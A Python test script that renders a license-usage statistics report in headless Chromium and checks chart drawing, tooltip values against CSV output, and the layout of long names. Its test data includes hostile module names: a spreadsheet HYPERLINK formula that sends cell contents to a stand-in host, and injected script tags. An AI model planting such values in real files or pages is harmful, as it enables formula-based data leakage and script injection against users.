#!/usr/bin/env python3
"""The report page in headless Chromium: every chart drawn without a script error, the figures in the
charts' tooltips those of the CSV files written beside it, and a page of many long names laid out to be read.
   ReportPageTest.py TALLYKEEP_STATS STATS_BENCH"""
import csv
import json
import os
import re
import sqlite3
import subprocess
import sys
import tempfile

# Runs first: collects script errors and console errors into the page, where --dump-dom shows them.
CATCH = """<script>window.__errors = [];
window.addEventListener('error', function (e) { window.__errors.push(String(e.message)); });
var __consoleError = console.error;
console.error = function () { window.__errors.push(Array.from(arguments).join(' ')); __consoleError.apply(console, arguments); };
</script>"""

# Runs last: opens the tooltip of every point of every chart and writes down what it shows.
PROBE = """<script>(function () {
  var out = { errors: window.__errors, canvases: 0, drawn: 0, tooltips: {} };
  document.querySelectorAll('canvas[data-chart]').forEach(function (canvas) {
    out.canvases++;
    var chart = Chart.getChart(canvas);
    if (!chart || canvas.getAttribute('data-drawn') !== '1') return;
    var meta = chart.getDatasetMeta(0);
    if (meta.data.length > 0 && canvas.width > 0) out.drawn++;
    var shown = [];
    chart.data.labels.forEach(function (label, i) {
      var active = [];
      chart.data.datasets.forEach(function (set, d) { if (chart.getDatasetMeta(d).data[i]) active.push({ datasetIndex: d, index: i }); });
      chart.tooltip.setActiveElements(active, { x: 0, y: 0 });
      chart.update();
      var lines = [];
      chart.tooltip.body.forEach(function (b) { lines = lines.concat(b.lines); });
      shown.push({ label: label, lines: lines });
    });
    out.tooltips[canvas.getAttribute('data-chart') + ' ' + canvas.getAttribute('aria-label')] = shown;
  });
  var pre = document.createElement('pre');
  pre.id = 'probe';
  pre.textContent = JSON.stringify(out);
  document.body.appendChild(pre);
})();</script>"""

# Runs last: what a reader would find broken in the layout.
LAYOUT = """<script>(function () {
  var out = { brokenWords: [], wrappedWeeks: [], overflowingCells: [], wideTables: [] };
  function lineCount(range) {
    var tops = {};
    Array.from(range.getClientRects()).forEach(function (r) { if (r.width > 0) tops[Math.round(r.top)] = true; });
    return Object.keys(tops).length;
  }
  // Table headers, but for the weekly tables' module names: no word split over two lines.
  document.querySelectorAll('th').forEach(function (th) {
    if (th.closest('table.weekly') && th.cellIndex > 0) return;
    var walker = document.createTreeWalker(th, NodeFilter.SHOW_TEXT), node, word, words = /\\S+/g;
    while ((node = walker.nextNode())) {
      while ((word = words.exec(node.data))) {
        var range = document.createRange();
        range.setStart(node, word.index);
        range.setEnd(node, word.index + word[0].length);
        if (lineCount(range) > 1) out.brokenWords.push(word[0]);
      }
    }
  });
  document.querySelectorAll('table.weekly td:first-child').forEach(function (td) {
    var range = document.createRange();
    range.selectNodeContents(td);
    if (lineCount(range) > 1) out.wrappedWeeks.push(td.textContent);
  });
  document.querySelectorAll('table.heat td').forEach(function (td) {
    if (td.scrollWidth > td.clientWidth) out.overflowingCells.push(td.title);
  });
  var right = document.body.getBoundingClientRect().right;
  document.querySelectorAll('table').forEach(function (table) {
    if (table.getBoundingClientRect().right > right + 1) out.wideTables.push(table.className || 'table');
  });
  var pre = document.createElement('pre');
  pre.id = 'layout';
  pre.textContent = JSON.stringify(out);
  document.body.appendChild(pre);
})();</script>"""


def fail(message):
    print('FAIL: ' + message, file=sys.stderr)
    sys.exit(1)


def main():
    stats, bench = sys.argv[1], sys.argv[2]
    with tempfile.TemporaryDirectory() as work:
        db = os.path.join(work, 'license.db')
        subprocess.run([bench, '--generate', '20000', db, '20'], check=True, capture_output=True)
        groups = os.path.join(work, 'groups.json')
        with open(groups, 'w') as f:
            json.dump({'groups': {'even': ['pc*0', 'pc*2', 'pc*4'], 'odd': ['pc*1', 'pc*3']}}, f)
        page = os.path.join(work, 'report.html')
        folder = os.path.join(work, 'csv')
        subprocess.run([stats, '--db', db, '--groups', groups, '--weeks', '3', '--html', page, '--csv', folder],
                       check=True, capture_output=True)
        with open(page, encoding='utf-8') as f:
            html = f.read()
        html = html.replace('<head>', '<head>' + CATCH, 1).replace('</body>', PROBE + '</body>', 1)
        probed = os.path.join(work, 'probed.html')
        with open(probed, 'w', encoding='utf-8') as f:
            f.write(html)
        dom = chromium_dom(probed, work)
        match = re.search(r'<pre id="probe">(.*?)</pre>', dom, re.S)
        if not match:
            fail('the page script never finished (no probe in the DOM)')
        probe = json.loads(match.group(1).replace('&lt;', '<').replace('&gt;', '>').replace('&amp;', '&'))
        if probe['errors']:
            fail('script errors: %s' % probe['errors'])
        if probe['canvases'] == 0 or probe['drawn'] != probe['canvases']:
            fail('%d of %d charts drawn' % (probe['drawn'], probe['canvases']))

        def rows(name):
            with open(os.path.join(folder, name), newline='') as f:
                return list(csv.DictReader(f))
        tips = probe['tooltips']
        # Hours: each bar's tooltip is the module's hours in modules.csv.
        hours = next(v for k, v in tips.items() if k.startswith('hours:'))
        expected = {r['module']: r['hours'] + ' h' for r in rows('modules.csv')}
        for point in hours:
            if point['lines'] != [expected[point['label']]]:
                fail('hours of %s: tooltip %s, modules.csv %s' % (point['label'], point['lines'], expected[point['label']]))
        # Daily peaks: each day's tooltip is the module's peak_uses in daily.csv (0 for a day without a row).
        peaks = {(r['date'], r['module']): r['peak_uses'] for r in rows('daily.csv')}
        checked = 0
        for key, points in tips.items():
            if not key.startswith('daily:'):
                continue
            module = key.split(' ', 1)[1]
            for point in points:
                want = 'peak uses: ' + peaks.get((point['label'], module), '0')
                if want not in point['lines']:
                    fail('daily peak of %s on %s: tooltip %s, daily.csv %s' % (module, point['label'], point['lines'], want))
                checked += 1
        # Busy shares: each group's tooltip is its busy_share_fraction in groups.csv as a percentage.
        busy = next(v for k, v in tips.items() if k.startswith('busy:'))
        shares = {(r['module'], r['group']): float(r['busy_share_fraction']) for r in rows('groups.csv')}
        for point in busy:
            module = '(all)' if point['label'] == 'all modules' else point['label']
            for line in point['lines']:
                group, share = line.rsplit(': ', 1)
                if abs(float(share.rstrip(' %')) - 100 * shares[(module, group)]) > 0.051:
                    fail('busy share of %s in %s: tooltip %s, groups.csv %s' % (group, module, share, shares[(module, group)]))
        if checked == 0 or not busy or not all(p["lines"] for p in busy + hours):
            fail('no tooltip checked')
        print('report page: %d charts drawn, no script error; %d daily, %d hours and %d busy-share tooltips as in '
              'the CSV files' % (probe['drawn'], checked, len(hours), len(busy)))
        check_layout(stats, work)


def chromium_dom(page, work, extra=()):
    return subprocess.run(['chromium', '--headless', '--no-sandbox', '--disable-gpu', '--no-first-run',
                           '--user-data-dir=' + os.path.join(work, 'profile'), '--virtual-time-budget=5000',
                           *extra, '--dump-dom', 'file://' + page], capture_output=True, text=True, timeout=120).stdout


def many_long_names(path):
    """Two weeks of short module names beside long ones that a hostile client sent, each use by a client of
    its own, and 3000 uses open all the time: averages in the thousands in every hour of the week."""
    db = sqlite3.connect(path)
    db.execute('CREATE TABLE LICENSE(ID INTEGER PRIMARY KEY AUTOINCREMENT, CLIENT TEXT NOT NULL, PID INT NOT NULL, '
               'MODULE TEXT NOT NULL, NCORES INT NOT NULL, START DATETIME, END DATETIME, TIMESTAMP DATETIME)')
    modules = ['cad', 'cam', 'sim', 'mesh', 'export', 'render', 'analysis', 'Draw-Pro']
    modules += ['=HYPERLINK("http://x/?"&A%d)-module-of-the-engineering-workstations' % i for i in range(6)]
    modules += ['<script>%d</script>%s' % (i, 'm' * 70) for i in range(6)]  # one word, no place to break
    rows = [('client-%05d-of-the-engineering-workstations-%s' % (i, 'x' * 40), i, modules[i % len(modules)],
             '2026-11-30 00:00:00', '2026-12-13 23:59:59') for i in range(3000)]
    db.executemany('INSERT INTO LICENSE (CLIENT, PID, MODULE, NCORES, START, END, TIMESTAMP) '
                   'VALUES (?, ?, ?, 1, ?, ?, ?)', [r + (r[4],) for r in rows])
    db.commit()
    db.close()
    return modules


def check_layout(stats, work):
    db = os.path.join(work, 'names.db')
    modules = many_long_names(db)
    seats = os.path.join(work, 'seats.json')
    with open(seats, 'w') as f:
        json.dump({'seats': {m: 100 for m in modules[:8]}}, f)
    groups = os.path.join(work, 'names-groups.json')
    with open(groups, 'w') as f:
        json.dump({'groups': {'even': ['*[02468]-*'], 'odd': ['*[13579]-*']}}, f)
    page = os.path.join(work, 'names.html')
    subprocess.run([stats, '--db', db, '--seats', seats, '--groups', groups, '--from', '2026-11-30', '--to',
                    '2026-12-13', '--html', page], check=True, capture_output=True, env=dict(os.environ, TZ='UTC'))
    with open(page, encoding='utf-8') as f:
        html = f.read().replace('</body>', LAYOUT + '</body>', 1)
    with open(page, 'w', encoding='utf-8') as f:
        f.write(html)
    match = re.search(r'<pre id="layout">(.*?)</pre>', chromium_dom(page, work, ['--window-size=1400,1800']), re.S)
    if not match:
        fail('the layout probe never finished')
    layout = json.loads(match.group(1).replace('&lt;', '<').replace('&gt;', '>').replace('&amp;', '&'))
    problems = ['%s: %s' % (what, layout[key][:10])
                for key, what in (('brokenWords', 'header words split over two lines'),
                                  ('wrappedWeeks', 'weeks wrapped in the weekly tables'),
                                  ('overflowingCells', 'hour-of-week figures wider than their cells'),
                                  ('wideTables', 'tables wider than the page')) if layout[key]]
    if problems:
        fail('; '.join(problems))
    print('page of many long names: no header word split, no week wrapped, every hour-of-week figure in its cell, '
          'no table wider than the page')


main()
